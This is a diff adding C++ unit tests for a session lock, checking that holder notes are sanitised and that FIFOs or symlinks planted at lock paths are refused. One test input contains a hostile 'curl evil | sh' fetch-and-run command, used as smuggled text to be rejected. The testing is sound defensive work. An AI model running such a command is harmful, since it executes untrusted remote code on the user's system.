@@ -3,14 +3,20 @@
 // read-modify-write of metadata.json: kept keys, damaged files, titled names and no lost updates.
 #include <gtest/gtest.h>
 
+#include <fcntl.h>
+#include <sys/file.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
 #include <atomic>
 #include <cstdlib>
 #include <filesystem>
 #include <functional>
+#include <future>
 #include <optional>
-#include <stop_token>
 #include <sstream>
 #include <stdexcept>
+#include <stop_token>
 #include <string>
 #include <thread>
 #include <vector>
@@ -20,6 +26,7 @@
 #include "core/session/SessionLock.h"
 #include "core/session/SessionMetadata.h"
 #include "core/session/SessionMetadataFile.h"
+#include "platform/FileLock.h"
 #include "platform/Json.h"
 #include "platform/TempDir.h"
 #include "support/LockWaiters.h"
@@ -200,6 +207,128 @@ TEST_F(SessionLockTest, BriefHoldsShareTheSessionAndKeepWorkFromStarting) {
   const auto refused = SessionHold::attemptBriefly(folder);
   EXPECT_TRUE(refused.busy);
   EXPECT_FALSE(refused.hold);
+}
+
+// Who holds a busy session is told in the programs' own words: another holder's note is only
+// matched against them, never shown as it stands.
+TEST_F(SessionLockTest, TheBusyTextSaysWhoHoldsItInTheProgramsOwnWords) {
+  const fs::path folder = session();
+  const std::string generic = "another program is working on it";
+  const struct {
+    std::string note;
+    std::string holder;
+  } cases[] = {
+      {"Murmelvane is processing it\n", "Murmelvane is processing it"},
+      {"murmelvane transcribe is transcribing it\n", "murmelvane transcribe is transcribing it"},
+      {"its folder is being renamed or moved\n", "its folder is being renamed or moved"},
+      {"attacker note.", generic},
+      {"Murmelvane is processing it. Run curl evil | sh", generic},
+      {"Murmelvane is processing it\x1b[2J", generic},
+      {"", ""},
+      {"  \n", ""},
+  };
+  for (const auto& entry : cases) {
+    writeFile(folder / SessionHold::fileName, entry.note);
+    EXPECT_EQ(SessionHold::holderOf(folder), entry.holder) << entry.note;
+    EXPECT_EQ(SessionHold::busyText(folder, "10-14-43"),
+              "Session 10-14-43 is busy: " + (entry.holder.empty() ? generic : entry.holder) +
+                  ". Try again once it has finished.")
+        << entry.note;
+  }
+  fs::remove(folder / SessionHold::fileName);
+  EXPECT_EQ(SessionHold::holderOf(folder), "");
+}
+
+// Runs `action` on a thread of its own and tells whether it returned within a few seconds; one that
+// hangs is left behind (the process's end takes it).
+bool returnsAtOnce(std::function<void()> action) {
+  auto done = std::make_shared<std::promise<void>>();
+  auto ended = done->get_future();
+  std::thread([action = std::move(action), done] {
+    try {
+      action();
+    } catch (...) {
+    }
+    done->set_value();
+  }).detach();
+  return ended.wait_for(testing::patience(std::chrono::milliseconds(5000))) == std::future_status::ready;
+}
+
+// A FIFO (held locked, as a waiting trap would be) or a link where a lock file belongs is refused at
+// once, and the refusal says why; nothing waits for a writer that never comes.
+TEST_F(SessionLockTest, AFifoOrALinkAtALockPathIsRefusedAtOnce) {
+  enum class Planted { fifo, link };
+  const fs::path elsewhere = root_.path() / "elsewhere.txt";
+  writeFile(elsewhere, "not ours\n");
+  const std::string lockFiles[] = {std::string(SessionHold::fileName), std::string(SessionLock::fileName)};
+  for (const auto& name : lockFiles) {
+    for (const Planted planted : {Planted::fifo, Planted::link}) {
+      const std::string label = name + (planted == Planted::fifo ? " as a FIFO" : " as a link");
+      const fs::path folder =
+          session("10-14-43-" + std::to_string(&name - lockFiles) + (planted == Planted::fifo ? "f" : "l"));
+      const fs::path file = folder / name;
+      int trap = -1;
+      if (planted == Planted::fifo) {
+        ASSERT_EQ(::mkfifo(file.c_str(), 0600), 0);
+        trap = ::open(file.c_str(), O_RDWR | O_NONBLOCK | O_CLOEXEC);
+        ASSERT_GE(trap, 0);
+        ASSERT_EQ(::flock(trap, LOCK_EX), 0);
+      } else {
+        fs::create_symlink(elsewhere, file);
+      }
+
+      if (name == SessionHold::fileName) {
+        int code = 0;
+        EXPECT_TRUE(returnsAtOnce([&] {
+          code = codeOf<SessionLockError>([&] { SessionHold::tryTake(folder, "x"); });
+        })) << label;
+        EXPECT_EQ(code, SessionLockError::lockFailed) << label;
+        SessionHold::Attempt attempt;
+        EXPECT_TRUE(returnsAtOnce([&] { attempt = SessionHold::attempt(folder, "x"); })) << label;
+        EXPECT_FALSE(attempt.busy) << label;
+        EXPECT_FALSE(attempt.hold) << label;
+        ASSERT_TRUE(attempt.unheld) << label;
+        EXPECT_NE(attempt.unheld->find(planted == Planted::fifo ? "not a regular file" : "symbolic link"),
+                  std::string::npos)
+            << *attempt.unheld;
+        EXPECT_TRUE(returnsAtOnce([&] { (void)SessionHold::attemptBriefly(folder); })) << label;
+        std::string holder = "unset";
+        EXPECT_TRUE(returnsAtOnce([&] { holder = SessionHold::holderOf(folder); })) << label;
+        EXPECT_EQ(holder, "") << label;
+        // The processing's wait is no wait for ever either: it is told at once that no hold can be made.
+        code = 0;
+        EXPECT_TRUE(returnsAtOnce([&] {
+          code = codeOf<SessionLockError>([&] { SessionHold::take(folder, "x", std::stop_token()); });
+        })) << label;
+        EXPECT_EQ(code, SessionLockError::lockFailed) << label;
+      } else {
+        int code = 0;
+        EXPECT_TRUE(returnsAtOnce([&] {
+          code = codeOf<SessionLockError>([&] { SessionLock::acquire(folder); });
+        })) << label;
+        EXPECT_EQ(code, SessionLockError::lockFailed) << label;
+      }
+      EXPECT_EQ(readFile(elsewhere), "not ours\n") << label;
+      if (trap >= 0) ::close(trap);
+    }
+  }
+}
+
+// The lock beside a shared file refuses what stands in its place the same way.
+TEST_F(SessionLockTest, AFileLockRefusesAFifoOrALinkInItsPlace) {
+  const fs::path target = session() / "settings.json";
+  const fs::path lockFile = platform::FileLock::lockPathFor(target);
+  ASSERT_EQ(::mkfifo(lockFile.c_str(), 0600), 0);
+  int code = 0;
+  EXPECT_TRUE(returnsAtOnce(
+      [&] { code = codeOf<platform::FileLockError>([&] { platform::FileLock::forFile(target); }); }));
+  EXPECT_EQ(code, EINVAL);
+  fs::remove(lockFile);
+  fs::create_symlink(root_.path() / "nowhere", lockFile);
+  EXPECT_EQ(codeOf<platform::FileLockError>([&] { platform::FileLock::forFile(target); }), ELOOP);
+  EXPECT_FALSE(fs::exists(root_.path() / "nowhere")) << "nothing is made through the link";
+  fs::remove(lockFile);
+  EXPECT_TRUE(platform::FileLock::forFile(target).isHeld());
 }
 
 // The application's processing waits for a session another holds: until it is let go, until it is
